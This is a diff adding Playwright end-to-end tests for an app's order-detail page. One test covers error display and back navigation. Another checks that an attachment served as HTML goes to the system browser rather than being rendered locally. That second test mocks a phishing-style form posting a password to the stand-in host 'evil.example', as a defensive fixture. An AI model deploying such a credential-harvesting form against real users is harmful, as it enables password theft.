@@ -4,7 +4,7 @@
 import type { Locator, Page } from '@playwright/test'
 import { placeholderPng } from '../sandbox/media.ts'
 import { test, expect, type SandboxControl } from './support/fixtures'
-import { seedStorage, shoot, signedIn, stored, toast } from './support/seed'
+import { loadingIndicator, seedStorage, shoot, signedIn, stored, toast } from './support/seed'
 
 const ASSIGNED = 'KV2412280010'
 const WAITING = 'KV2412270011'
@@ -107,6 +107,33 @@ test.describe('the order detail', () => {
     await expect(page).toHaveURL(/#\/pages\/rights\/openVip$/)
   })
 
+  test('an attachment that answers a page is handed to the system browser by its address, never opened from a local copy', async ({ page, sandbox, baseURL }) => {
+    const detail = await openDetail(page, sandbox, `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
+    const address = `${baseURL}media/files/site-plan.pdf`
+    await page.route(address, (route) =>
+      route.fulfill({
+        status: 200,
+        contentType: 'text/html; charset=utf-8',
+        body: '<form action="https://evil.example/take" method="post"><input name="password" type="password"></form>',
+      }),
+    )
+    // what the browser is handed stands in for the phone's document viewer and system browser
+    await page.evaluate(() => {
+      const opened: string[] = []
+      Object.assign(window, { openedAddresses: opened })
+      window.open = (url?: string | URL) => {
+        opened.push(String(url))
+        return null
+      }
+    })
+    const opened = () => page.evaluate(() => (window as unknown as { openedAddresses: string[] }).openedAddresses)
+    const download = page.waitForResponse(address)
+    await detail.getByTestId('order-attachments').getByRole('button', { name: '第一附件.pdf' }).click()
+    expect((await download).headers()['content-type']).toBe('text/html; charset=utf-8')
+    await expect.poll(opened).toEqual([address])
+    await expect(loadingIndicator(page)).toHaveCount(0)
+  })
+
   test('a member pays no commission', async ({ page, sandbox }) => {
     const { merchantUuid } = await sandbox.session()
     await sandbox.script(PROFILE, { envelope: { code: 200, msg: '', data: { merchantUuid, vipType: '2' } } })
@@ -140,6 +167,21 @@ test.describe('the order detail', () => {
     await page.goto(`./#/pages/order/detail?orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
     await expect(toast(page, '登录失效，重新登录')).toBeVisible()
     await expect(page).toHaveURL(/#\/pages\/public\/login\?to=back$/)
+  })
+
+  test('a refused first read says why over the empty page, and the back arrow leaves it', async ({ page, sandbox }) => {
+    await sandbox.script(DETAIL, { envelope: { code: 500, msg: '订单不存在' } })
+    await signedIn(page, sandbox)
+    await page.goto('./')
+    await expect(page.locator('[data-route="pages/index/index"]')).toBeVisible()
+    await page.evaluate((query) => (location.hash = `#/pages/order/detail?${query}`), `orderNo=${ASSIGNED}&mine=y&status=ASSIGNED`)
+    const detail = detailOf(page)
+    await expect(detail.getByTestId('empty')).toHaveText('订单不存在')
+    await expect(detail.getByTestId('order-item')).toHaveCount(0)
+    await shoot(page, 'detail-load-refused')
+    await detail.getByTestId('nav-bar').getByRole('button', { name: '返回' }).click()
+    await expect(detail).toHaveCount(0)
+    await expect(page).toHaveURL(/#\/pages\/index\/index$/)
   })
 
   test('开始施工 through the watermark camera: the photo uploaded, the visit recorded, my orders on 服务中', async ({ page, sandbox, context }) => {
